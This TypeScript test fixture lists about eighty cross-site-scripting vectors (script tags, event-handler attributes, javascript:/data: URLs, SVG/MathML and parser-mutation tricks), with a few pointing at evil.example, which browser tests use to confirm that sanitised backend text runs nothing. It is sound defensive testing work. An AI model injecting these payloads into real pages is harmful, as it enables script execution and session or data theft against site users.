// Hostile markup for every text the backend sends. Each vector, if it ran, would set
// window.xssHit or open a dialog; the browser tests check that neither happens.

export interface Vector {
  /**
   * Passed to test.step in the article test, so a failing vector shows up in the report under this
   * label. No code looks a vector up by it or compares it, so it can be reworded freely. Keep it
   * distinct and telling all the same: the plain-text tests number their vectors instead, and this
   * label is what leads from a failed article visit back to its entry here.
   */
  name: string;
  /**
   * Handed on exactly as written, never escaped or closed. The article test puts it between two
   * paragraphs, so an unclosed vector may swallow the one after it: `<img src=x
   * onerror=alert(1)//` followed by `<p>after</p>` parses as one img whose handler is
   * `alert(1)//<p`. That is why the test waits for the paragraph before the vector and makes no
   * claim about the one behind it.
   */
  html: string;
}

/**
 * Payload that leaves a flag. It writes to top and not to window, so a script running in a
 * same-origin frame still marks the main page, where expectNothingRan looks. It holds no space,
 * quote or angle bracket, so it fits a script body, a double-quoted handler and an address alike.
 * The flag's name is also spelled out by hand in the srcdoc vector, in BAD_ADDRESS and in
 * expectNothingRan; rename it in all of these together, or a hit goes unseen.
 */
const H = 'top.xssHit=1';
/**
 * Payload that opens a dialog, which watchRuns records as "alert: 1". Without spaces, quotes or an
 * equals sign it can stand as a bare attribute value, as in `onerror=alert(1)`, and inside the
 * single-quoted handlers nested in the svg data: addresses. Keep it that way when changing it: a
 * quote would end the surrounding attribute early, and the vector would then test something other
 * than its name says.
 */
const A = 'alert(1)';

/**
 * The position in this list is the vector's number: entry 0 becomes "#0
 * <script>top.xssHit=1</script>" in ALL_IN_ONE and is the article test's first visit, at
 * article/100. A new entry therefore lengthens that test, which runs all visits under one time
 * limit, and also lands in the text of the other tests and in the horoscope names. Keep each html
 * on one line: the profile test compares an input's value with the whole joined text, and a text
 * input strips line breaks from its value.
 */
export const VECTORS: Vector[] = [
  // script elements
  { name: 'script', html: `<script>${H}</script>` },
  { name: 'script with a data: source', html: `<script src="data:text/javascript,${H}"></script>` },
  { name: 'script in capitals', html: `<SCRIPT>${A}</SCRIPT>` },
  { name: 'script split by a script', html: `<scr<script>ipt>${A}</scr</script>ipt>` },
  { name: 'script with a slash attribute', html: `<script/x>${H}</script>` },
  { name: 'script after a lone bracket', html: `<<script>${A};//<</script>` },
  { name: 'script in svg', html: `<svg><script>${H}</script></svg>` },
  { name: 'script after a closed title', html: `</title><script>${A}</script>` },
  // handler attributes on many elements
  { name: 'img onerror', html: `<img src="x" onerror="${H}">` },
  { name: 'img onerror in mixed case', html: `<img src=x OnErRoR=${A}>` },
  {
    name: 'img onerror entity-encoded',
    html: '<img src=x onerror="&#97;&#108;&#101;&#114;&#116;&#40;&#49;&#41;">',
  },
  { name: 'img with slashes for spaces', html: `<img/src=x/onerror=${A}>` },
  { name: 'img srcset onerror', html: `<img srcset="x 1x" onerror="${H}">` },
  { name: 'svg onload', html: `<svg onload="${H}"></svg>` },
  { name: 'svg animate onbegin', html: `<svg><animate onbegin="${H}" attributeName="x" dur="1s"/></svg>` },
  { name: 'body onload', html: `<body onload="${A}">` },
  { name: 'body onpageshow', html: `<body onpageshow="${A}">` },
  { name: 'input autofocus onfocus', html: `<input autofocus onfocus="${H}">` },
  { name: 'select autofocus onfocus', html: `<select autofocus onfocus="${H}"></select>` },
  { name: 'textarea autofocus onfocus', html: `<textarea autofocus onfocus="${H}"></textarea>` },
  { name: 'details ontoggle', html: `<details open ontoggle="${H}"><summary>x</summary></details>` },
  { name: 'video source onerror', html: `<video><source onerror="${H}"></video>` },
  { name: 'audio onerror', html: `<audio src="x" onerror="${H}"></audio>` },
  { name: 'marquee onstart', html: `<marquee onstart="${H}">x</marquee>` },
  {
    name: 'div onmouseover over the screen',
    html: `<div onmouseover="${H}" style="position:fixed;inset:0">x</div>`,
  },
  { name: 'a onclick', html: `<a onclick="${H}">tap</a>` },
  { name: 'p onpointerdown', html: `<p onpointerdown="${H}">tap</p>` },
  { name: 'input type=image onerror', html: `<input type="image" src="x" onerror="${H}">` },
  { name: 'object onerror', html: `<object data="x" onerror="${H}"></object>` },
  { name: 'iframe onload', html: `<iframe onload="${H}"></iframe>` },
  { name: 'unclosed img with a handler', html: `<img src=x onerror=${A}//` },
  { name: 'unclosed tag with spaced handler', html: `<img src="x" onerror  =  "${H}"` },
  { name: 'attribute break-out', html: `"><img src=x onerror=${A}>` },
  // javascript:, data: and vbscript: in every URL attribute
  { name: 'a href javascript:', html: `<a href="javascript:${H}">js</a>` },
  { name: 'a href in mixed case', html: `<a href="JaVaScRiPt:${A}">js</a>` },
  { name: 'a href entity-encoded', html: `<a href="&#106;avascript:${A}">js</a>` },
  { name: 'a href with a tab', html: `<a href="java&#x09;script:${A}">js</a>` },
  { name: 'a href with leading spaces', html: `<a href="   javascript:${A}">js</a>` },
  { name: 'a href with an encoded colon', html: `<a href="javascript&colon;${A}">js</a>` },
  {
    name: 'a href data: page',
    html: '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">d</a>',
  },
  { name: 'a href vbscript:', html: '<a href="vbscript:msgbox(1)">vb</a>' },
  {
    name: 'area href javascript:',
    html: `<map name="m"><area href="javascript:${H}" shape="default"></map>`,
  },
  { name: 'img src javascript:', html: `<img src="javascript:${A}">` },
  { name: 'video poster javascript:', html: `<video poster="javascript:${A}"></video>` },
  { name: 'iframe src javascript:', html: `<iframe src="javascript:${A}"></iframe>` },
  { name: 'iframe src data:', html: `<iframe src="data:text/html,<script>${A}</script>"></iframe>` },
  { name: 'iframe srcdoc', html: `<iframe srcdoc="<script>parent.xssHit=1</script>"></iframe>` },
  { name: 'embed src javascript:', html: `<embed src="javascript:${A}">` },
  {
    name: 'embed svg data:',
    html: `<embed src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='${A}'/>">`,
  },
  { name: 'object data javascript:', html: `<object data="javascript:${A}"></object>` },
  { name: 'object data: page', html: `<object data="data:text/html,<script>${A}</script>"></object>` },
  {
    name: 'form action javascript:',
    html: `<form action="javascript:${A}"><input type="submit" value="go"></form>`,
  },
  { name: 'button formaction', html: `<form><button formaction="javascript:${A}">go</button></form>` },
  {
    name: 'form to another site',
    html: '<form action="https://evil.example/"><input name="q"><button>go</button></form>',
  },
  { name: 'isindex action', html: `<isindex action="javascript:${A}" type="image">` },
  { name: 'base href', html: `<base href="javascript:${A}//">` },
  { name: 'link import', html: `<link rel="import" href="data:text/html,<script>${A}</script>">` },
  { name: 'meta refresh', html: `<meta http-equiv="refresh" content="0;url=javascript:${A}">` },
  // SVG and MathML tricks
  {
    name: 'svg a xlink:href',
    html: `<svg><a xlink:href="javascript:${A}"><text x="20" y="20">x</text></a></svg>`,
  },
  {
    name: 'svg use data:',
    html: `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='1' onerror='${A}'/></svg>#x"/></svg>`,
  },
  { name: 'svg foreignObject', html: `<svg><foreignObject><img src=x onerror="${H}"></foreignObject></svg>` },
  { name: 'math href', html: `<math href="javascript:${A}">x</math>` },
  {
    name: 'math maction',
    html: `<math><maction actiontype="statusline" xlink:href="javascript:${A}">x</maction></math>`,
  },
  { name: 'math mglyph style', html: `<math><mtext><table><mglyph><style><img src=x onerror="${H}">` },
  // style with url or expression
  { name: 'style attribute url javascript:', html: `<div style="background:url(javascript:${A})">x</div>` },
  { name: 'style attribute expression', html: `<div style="width:expression(${A})">x</div>` },
  { name: 'style attribute behavior', html: '<div style="behavior:url(x.htc)">x</div>' },
  { name: 'style element import', html: `<style>@import 'javascript:${A}';</style>` },
  {
    name: 'style element url elsewhere',
    html: '<style>*{background:url("https://evil.example/x.png")}</style>',
  },
  // mutation XSS and parser-context tricks
  { name: 'noscript title break-out', html: `<noscript><p title="</noscript><img src=x onerror=${A}>">` },
  { name: 'template content', html: `<template><img src=x onerror="${H}"></template>` },
  { name: 'svg p style nesting', html: `<svg></p><style><a id="</style><img src=1 onerror=${A}>">` },
  { name: 'xmp content', html: `<xmp><img src=x onerror="${H}"></xmp>` },
  { name: 'textarea content', html: `<textarea><img src=x onerror="${H}"></textarea>` },
  { name: 'title content', html: `<title><img src=x onerror="${H}"></title>` },
  { name: 'noembed content', html: `<noembed><img src=x onerror="${H}"></noembed>` },
  { name: 'iframe content', html: `<iframe><img src=x onerror="${H}"></iframe>` },
  { name: 'comment', html: `<!--<img src=x onerror="${H}">-->` },
  { name: 'comment closed early', html: `<!--><img src=x onerror="${H}">-->` },
  { name: 'cdata in svg', html: `<svg><![CDATA[><img src=x onerror="${H}">]]></svg>` },
];

/** Every vector in one text, each after its number, for fields that show plain text. */
export const ALL_IN_ONE = VECTORS.map((vector, i) => `#${i} ${vector.html}`).join(' ');
